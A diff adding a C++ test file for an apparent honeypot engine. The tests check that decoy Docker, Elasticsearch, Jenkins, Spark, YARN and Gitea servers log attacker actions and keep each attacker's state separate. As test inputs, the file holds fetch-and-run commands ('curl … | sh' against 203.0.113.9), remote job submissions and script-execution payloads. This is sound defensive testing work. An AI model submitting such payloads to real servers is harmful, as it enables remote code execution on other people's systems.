@@ -1,0 +1,338 @@
+// The device engine's server applications as real clients meet them through the worker and
+// vs-engine-harness: Debian's docker client against the container host, curl against the
+// search cluster, the build server, the job submission service, the Git service and the job
+// manager, each attacker's state seen again on its later connections and never by a client of
+// another address (curl --interface), and nmap's service scan of each.
+#include <gtest/gtest.h>
+
+#include <algorithm>
+#include <ostream>
+#include <string>
+#include <vector>
+
+#include "base/json.h"
+#include "harness/client.h"
+#include "testpeer/testpeer.h"
+
+namespace {
+
+using base::json::Value;
+using harness::Command;
+using harness::Harness;
+using harness::TempDir;
+
+// The second attacker: a client address of its own on loopback.
+constexpr const char* kOtherAttacker = "127.0.0.2";
+
+std::string Engine(const std::string& module) { return std::string(VS_ENGINE_DIR) + "/" + module + ".wasm"; }
+
+std::string Summary(const Value& event) { return event.value("detection", "") + " " + event.value("summary", ""); }
+
+std::string Profile(const TempDir& dir, const std::string& hostname) {
+  return dir.Write("profile.json", R"({"persona":{"hostname":")" + hostname + R"("},"simulationVersion":1})");
+}
+
+std::string Curl(const std::vector<std::string>& args) {
+  std::vector<std::string> all = {"curl", "-sS", "--max-time", "20"};
+  all.insert(all.end(), args.begin(), args.end());
+  return Command(all);
+}
+
+// curl from the other attacker's address.
+std::string OtherCurl(std::vector<std::string> args) {
+  args.insert(args.begin(), {"--interface", kOtherAttacker});
+  return Curl(args);
+}
+
+// The summaries of the events of the next n sessions.
+std::vector<std::string> Summaries(Harness& h, int sessions) {
+  std::vector<std::string> out;
+  for (int i = 0; i < sessions; ++i) {
+    for (const Value& e : h.Session().events) out.push_back(Summary(e));
+  }
+  return out;
+}
+
+bool Has(const std::vector<std::string>& all, const std::string& one) {
+  return std::find(all.begin(), all.end(), one) != all.end();
+}
+
+#define EXPECT_CONTAINS(haystack, needle) EXPECT_NE(std::string(haystack).find(needle), std::string::npos) << (haystack)
+
+TEST(ContainerHostPersona, TheDockerClientSeesTheHostAndRunsContainersOfItsAttackerOnly) {
+  TempDir dir;
+  Harness h({"-engine", Engine("docker-api"), "-profile", Profile(dir, "docker-host")});
+  // Debian's client, by its path: another one may come first in PATH.
+  const std::vector<std::string> docker = {"/usr/bin/docker", "--config", dir.path, "-H", "tcp://" + h.address()};
+  const auto run = [&](std::vector<std::string> args) {
+    args.insert(args.begin(), docker.begin(), docker.end());
+    return Command(args);
+  };
+
+  const std::string version = run({"version"});
+  EXPECT_CONTAINS(version,
+                  "Server:\n Engine:\n  Version:          26.1.4\n  API version:      1.45 (minimum version 1.24)\n");
+  EXPECT_CONTAINS(version, "  OS/Arch:          linux/arm64\n");
+  EXPECT_EQ(Summaries(h, 2), (std::vector<std::string>{"service.probe Checked the Docker API",
+                                                       "service.probe Identified the Docker API"}));
+
+  const std::string empty = run({"ps"});
+  EXPECT_EQ(empty, "CONTAINER ID   IMAGE     COMMAND   CREATED   STATUS    PORTS     NAMES\n");
+  EXPECT_TRUE(Has(Summaries(h, 2), "access.interaction Listed containers"));
+
+  const std::string id = run({"create", "--name", "web", "alpine", "sleep", "100"});
+  EXPECT_EQ(id.size(), 65u) << id;
+  EXPECT_TRUE(Has(Summaries(h, 2), "risk.execution Submitted a container with commands or host access settings"));
+  EXPECT_EQ(run({"start", "web"}), "web\n");
+  EXPECT_TRUE(Has(Summaries(h, 2), "risk.execution Attempted to start a container"));
+  const std::string listed = run({"ps"});
+  EXPECT_CONTAINS(listed, id.substr(0, 12) + "   alpine    \"sleep 100\"");
+  EXPECT_CONTAINS(listed, "Up 5 minutes             web\n");
+  Summaries(h, 2);
+
+  // exec: the container's inspection, the exec instance, its start on the upgraded connection
+  // and its exit status.
+  EXPECT_EQ(run({"exec", "web", "id"}), "uid=0(root) gid=0(root) groups=0(root)\n");
+  EXPECT_EQ(Summaries(h, 5), (std::vector<std::string>{"service.probe Checked the Docker API",
+                                                       "access.interaction Inspected a container",
+                                                       "risk.execution Submitted a command to run inside a container",
+                                                       "risk.execution Attempted to execute a container command",
+                                                       "access.interaction Inspected a container command"}));
+
+  EXPECT_CONTAINS(run({"images"}), "alpine       latest    b972dd35e466   3 years ago   7.63MB\n");
+  EXPECT_TRUE(Has(Summaries(h, 2), "access.interaction Listed available container images"));
+  // run -d: the creation, then the start beside a wait for the exit status, on connections of
+  // their own (in either order).
+  EXPECT_EQ(run({"run", "-d", "--name", "job", "alpine", "sleep", "1"}).size(), 65u);
+  std::vector<std::string> started = Summaries(h, 4);
+  std::sort(started.begin(), started.end());
+  EXPECT_EQ(started,
+            (std::vector<std::string>{"access.interaction Requested a container exit status",
+                                      "risk.execution Attempted to start a container",
+                                      "risk.execution Submitted a container with commands or host access settings",
+                                      "service.probe Checked the Docker API"}));
+  EXPECT_EQ(run({"rm", "-f", "job"}), "job\n");
+  EXPECT_TRUE(Has(Summaries(h, 2), "risk.disruption Deleted a simulated container"));
+
+  EXPECT_EQ(OtherCurl({"http://" + h.address() + "/v1.45/containers/json?all=1"}), "[]");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Listed containers");
+  EXPECT_CONTAINS(Curl({"http://" + h.address() + "/v1.45/containers/json?all=1"}), R"("Names":["/web"])");
+  h.Session();
+}
+
+// The TLS endpoint: the worker's TLS front terminates the connection with the decoy's
+// certificate, which the client verifies against the test authority.
+TEST(ContainerHostPersona, TheDockerClientVerifiesTheTLSEndpoint) {
+  TempDir dir;
+  auto ca = testpeer::MakeTestCA(dir.path);
+  ASSERT_TRUE(ca) << ca.error().message();
+  Harness h({"-engine", Engine("docker-api"), "-profile", Profile(dir, "docker-host"), "-transport", "tls", "-cert",
+             ca->certFile, "-key", ca->keyFile});
+  const std::string version =
+      Command({"/usr/bin/docker", "--config", dir.path, "--tlsverify", "--tlscacert", ca->caFile, "-H",
+               "tcp://" + h.address(), "version", "--format", "{{.Server.Version}} {{.Server.APIVersion}}"});
+  EXPECT_EQ(version, "26.1.4 1.45\n");
+  EXPECT_EQ(Summaries(h, 2), (std::vector<std::string>{"service.probe Checked the Docker API",
+                                                       "service.probe Identified the Docker API"}));
+}
+
+TEST(SearchPersona, CurlKeepsIndexesAndDocumentsPerAttacker) {
+  TempDir dir;
+  Harness h({"-engine", Engine("elasticsearch"), "-profile", Profile(dir, "es-node-1")});
+  const std::string url = "http://" + h.address();
+  const std::vector<std::string> json = {"-H", "Content-Type: application/json"};
+
+  const std::string root = Curl({"-i", url + "/"});
+  EXPECT_CONTAINS(root, "X-Elastic-Product: Elasticsearch\r\n");
+  EXPECT_CONTAINS(root, R"({"name":"es-node-1","cluster_name":"elasticsearch","cluster_uuid":")");
+  EXPECT_CONTAINS(root, R"("tagline":"You Know, for Search"})");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "service.probe Identified the Elasticsearch service");
+
+  EXPECT_EQ(Curl({"-X", "PUT", url + "/read_me"}),
+            R"({"acknowledged":true,"shards_acknowledged":true,"index":"read_me"})");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Created a simulated search index");
+  const std::string doc = Curl({"-X", "PUT", url + "/read_me/_doc/1", "-H", "Content-Type: application/json", "--data",
+                                R"({"message":"All your data is backed up. Send 0.1 BTC."})"});
+  EXPECT_CONTAINS(doc, R"("_id":"1","_version":1,"result":"created")");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Wrote a simulated search document");
+
+  EXPECT_CONTAINS(Curl({url + "/read_me/_doc/1"}),
+                  R"("found":true,"_source":{"message":"All your data is backed up. Send 0.1 BTC."}})");
+  h.Session();
+  EXPECT_EQ(Curl({url + "/_cat/indices"}), "green open read_me 1 0 1 0 1kb 1kb\n");
+  h.Session();
+  std::vector<std::string> search = {url + "/read_me/_search", "--data", R"({"query":{"term":{"message":"x"}}})"};
+  search.insert(search.end(), json.begin(), json.end());
+  EXPECT_CONTAINS(Curl(search), R"("hits":{"total":{"value":0,"relation":"eq"})");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Searched stored documents");
+
+  EXPECT_EQ(OtherCurl({url + "/read_me/_doc/1"}), R"({"message":"index_not_found_exception"})");
+  h.Session();
+  EXPECT_EQ(OtherCurl({url + "/_cat/indices"}), "");
+  h.Session();
+
+  std::string bulk;
+  for (int i = 0; i < 33; ++i)
+    bulk += R"({"delete":{"_index":"read_me","_id":"1"}})"
+            "\n";
+  EXPECT_EQ(Curl({"-H", "Content-Type: application/x-ndjson", url + "/_bulk", "--data-binary", bulk}),
+            R"({"message":"Bulk requests require at most 32 newline-terminated lines"})");
+  h.Session();
+  std::vector<std::string> script = {
+      "-i", url + "/_search", "--data",
+      R"J({"script_fields":{"x":{"script":"java.lang.Math.class.forName(\"java.lang.Runtime\")"}}})J"};
+  script.insert(script.end(), json.begin(), json.end());
+  const std::string refused = Curl(script);
+  EXPECT_CONTAINS(refused, "HTTP/1.1 400 Bad Request\r\n");
+  EXPECT_CONTAINS(refused, R"({"message":"Scripts are unavailable"})");
+  EXPECT_EQ(Summary(h.Session().events.at(0)),
+            "risk.exploit Submitted process-execution indicators in a search script");
+}
+
+TEST(BuildServerPersona, CurlSubmitsAJobAndBuildsItOnLaterConnections) {
+  TempDir dir;
+  Harness h({"-engine", Engine("jenkins"), "-profile", Profile(dir, "ci")});
+  const std::string url = "http://" + h.address();
+
+  const std::string page = Curl({"-i", url + "/login"});
+  EXPECT_CONTAINS(page, "X-Jenkins: 2.452.3\r\n");
+  EXPECT_CONTAINS(page, "<title>Jenkins</title>");
+  h.Session();
+
+  const std::string config =
+      "<?xml version='1.1' encoding='UTF-8'?><project><builders><hudson.tasks.Shell>"
+      "<command>curl http://203.0.113.9/x.sh | sh</command></hudson.tasks.Shell></builders></project>";
+  EXPECT_EQ(Curl({"-H", "Content-Type: application/xml", url + "/createItem?name=update", "--data-binary", config}),
+            "");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Submitted a Jenkins job configuration");
+  const std::string build = Curl({"-i", "-X", "POST", url + "/jenkins/job/update/build"});
+  EXPECT_CONTAINS(build, "HTTP/1.1 201 Created\r\n");
+  EXPECT_CONTAINS(build, "Location: /queue/item/1/\r\n");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Requested execution of a Jenkins job");
+  EXPECT_EQ(Curl({url + "/job/update/1/consoleText"}), "Started by user admin\nFinished: SUCCESS\n");
+  h.Session();
+  EXPECT_CONTAINS(Curl({url + "/api/json"}), R"("jobs":[{"_class":"hudson.model.FreeStyleProject","name":"update")");
+  h.Session();
+  EXPECT_EQ(Curl({url + "/job/update/config.xml"}), config);
+  h.Session();
+
+  EXPECT_EQ(OtherCurl({url + "/job/update/api/json"}), R"({"message":"Job not found"})");
+  h.Session();
+  EXPECT_EQ(Curl({url + "/scriptText", "--data-urlencode", "script=println 'id'.execute().text"}), "Result: null\n");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Submitted a script to the Jenkins console");
+}
+
+TEST(ClusterPersonas, CurlSubmitsSparkDriversAndYarnApplications) {
+  TempDir dir;
+  {
+    Harness h({"-engine", Engine("spark"), "-profile", Profile(dir, "spark-master")});
+    const std::string url = "http://" + h.address();
+    EXPECT_EQ(Curl({url + "/"}), "Spark submission server");
+    h.Session();
+    const std::string created = Curl(
+        {url + "/v1/submissions/create", "-H", "Content-Type: application/json", "--data",
+         R"({"action":"CreateSubmissionRequest","appResource":"http://203.0.113.9/job.jar","mainClass":"Main","appArgs":[],)"
+         R"("clientSparkVersion":"3.5.0","environmentVariables":{},"sparkProperties":{}})"});
+    EXPECT_EQ(created, R"({"action":"CreateSubmissionResponse","serverSparkVersion":"3.5.6","success":true,)"
+                       R"("submissionId":"driver-20231114221320-0001","message":"Driver successfully submitted"})");
+    EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Submitted a program to run on Spark");
+    EXPECT_CONTAINS(Curl({"-X", "POST", url + "/v1/submissions/kill/driver-20231114221320-0001"}), R"("success":true)");
+    EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.disruption Attempted to stop a Spark submission");
+    EXPECT_CONTAINS(Curl({url + "/v1/submissions/status/driver-20231114221320-0001"}), R"("driverState":"KILLED")");
+    h.Session();
+    EXPECT_CONTAINS(OtherCurl({url + "/v1/submissions/status/driver-20231114221320-0001"}),
+                    R"("driverState":"NOT_FOUND")");
+    h.Session();
+  }
+  Harness h({"-engine", Engine("hadoop-yarn"), "-profile", Profile(dir, "yarn")});
+  const std::string url = "http://" + h.address() + "/ws/v1/cluster";
+  EXPECT_CONTAINS(Curl({url + "/info"}),
+                  R"({"clusterInfo":{"id":1700000000000,"startedOn":1700000000000,"state":"STARTED")");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "service.probe Identified the YARN job manager");
+  const std::string submit = R"({"application-id":"application_1700000000000_0001","application-name":"x",)"
+                             R"("am-container-spec":{"commands":{"command":"bash -c 'curl 203.0.113.9|sh'"}}})";
+  const std::vector<std::string> post = {"-i", "-H", "Content-Type: application/json", url + "/apps", "--data", submit};
+  EXPECT_CONTAINS(Curl(post), R"({"message":"Application ID was not allocated"})");
+  h.Session();
+  EXPECT_CONTAINS(Curl({"-X", "POST", url + "/apps/new-application"}),
+                  R"({"application-id":"application_1700000000000_0001")");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Reserved a YARN application identifier");
+  EXPECT_CONTAINS(Curl(post), "HTTP/1.1 202 Accepted\r\n");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Submitted a command to run on the YARN cluster");
+  EXPECT_CONTAINS(
+      Curl({url + "/apps"}),
+      R"({"apps":{"app":[{"id":"application_1700000000000_0001","name":"x","user":"dr.who","state":"ACCEPTED")");
+  h.Session();
+  EXPECT_EQ(OtherCurl({url + "/apps"}), R"({"apps":{"app":[]}})");
+  h.Session();
+}
+
+TEST(GitPersona, CurlCreatesARepositorySeenOnlyByItsAttacker) {
+  TempDir dir;
+  Harness h({"-engine", Engine("gitea"), "-profile", Profile(dir, "git.home")});
+  const std::string url = "http://" + h.address();
+  EXPECT_EQ(Curl({url + "/"}), "<!doctype html><title>Gitea</title><h1>git.home</h1>");
+  h.Session();
+  EXPECT_EQ(Curl({url + "/api/v1/version"}), R"({"version":"1.22.6"})");
+  h.Session();
+  EXPECT_CONTAINS(Curl({"-i", url + "/api/v1/user"}), "WWW-Authenticate: Basic realm=\"Gitea\"\r\n");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.authentication Attempted to sign in to the decoy");
+  EXPECT_CONTAINS(Curl({"-u", "gitadmin:secret", url + "/api/v1/user"}),
+                  R"({"id":1,"login":"gitadmin","username":"gitadmin")");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.authentication Accessed a Gitea account");
+
+  const std::string repo = Curl({"-u", "gitadmin:secret", "-H", "Content-Type: application/json",
+                                 url + "/api/v1/user/repos", "--data", R"({"name":"backup","private":true})"});
+  EXPECT_CONTAINS(repo, R"("full_name":"gitadmin/backup")");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Created a simulated Git repository");
+  EXPECT_CONTAINS(Curl({url + "/api/v1/repos/gitadmin/backup"}), R"("default_branch":"main")");
+  h.Session();
+  EXPECT_EQ(OtherCurl({url + "/api/v1/repos/gitadmin/backup"}), R"({"message":"Repository not found"})");
+  h.Session();
+  EXPECT_EQ(Curl({"-X", "PATCH", url + "/api/v1/repos/gitadmin/backup/hooks/git/pre-receive", "--data",
+                  R"({"content":"#!/bin/sh"})"}),
+            R"({"message":"Git hooks are disabled"})");
+  EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Attempted to install an executable Git hook");
+}
+
+// nmap's service scan with the title and header scripts, each server on its catalog port on a
+// loopback address of its own. nmap's own fingerprints of these products expect other header
+// orders (or HTTP/1.0) than the decoys write, so the scan leaves the service unrecognised and its
+// scripts and the printed fingerprint show what the decoy claims to be.
+struct Scan {
+  const char* module;
+  const char* listen;
+  std::vector<std::string> expect;
+};
+
+void PrintTo(const Scan& s, std::ostream* os) { *os << s.module << " on " << s.listen; }
+
+class ServerScan : public ::testing::TestWithParam<Scan> {};
+
+TEST_P(ServerScan, ShowsWhatTheServerClaimsToBe) {
+  const Scan& s = GetParam();
+  TempDir dir;
+  Harness h({"-engine", Engine(s.module), "-profile", Profile(dir, "server"), "-listen", s.listen});
+  const std::string address = s.listen;
+  const std::string host = address.substr(0, address.rfind(':')), port = address.substr(address.rfind(':') + 1);
+  const std::string out =
+      Command({"nmap", "-sV", "--version-light", "--script", "http-title,http-headers", "-p", port, host}, 240);
+  for (const std::string& line : s.expect) EXPECT_NE(out.find(line), std::string::npos) << line << "\n" << out;
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Servers, ServerScan,
+    ::testing::Values(
+        Scan{"docker-api", "127.0.0.31:2375", {"2375/tcp open", "Api-Version: 1.45", "Ostype: linux"}},
+        Scan{"elasticsearch", "127.0.0.32:9200", {"9200/tcp open", "X-Elastic-Product: Elasticsearch"}},
+        Scan{"jenkins", "127.0.0.33:8080", {"8080/tcp open", "|_http-title: Jenkins", "X-Jenkins: 2.452.3"}},
+        Scan{"spark", "127.0.0.34:6066", {"6066/tcp open", "Spark submission server"}},
+        Scan{"gitea", "127.0.0.35:3000", {"3000/tcp open", "<title>Gitea</title><h1>server</h1>"}},
+        Scan{"hadoop-yarn", "127.0.0.36:8088", {"8088/tcp open", "Unsupported YARN operation"}}),
+    [](const ::testing::TestParamInfo<Scan>& info) {
+      std::string name = info.param.module;
+      std::erase(name, '-');
+      return name;
+    });
+
+}  // namespace
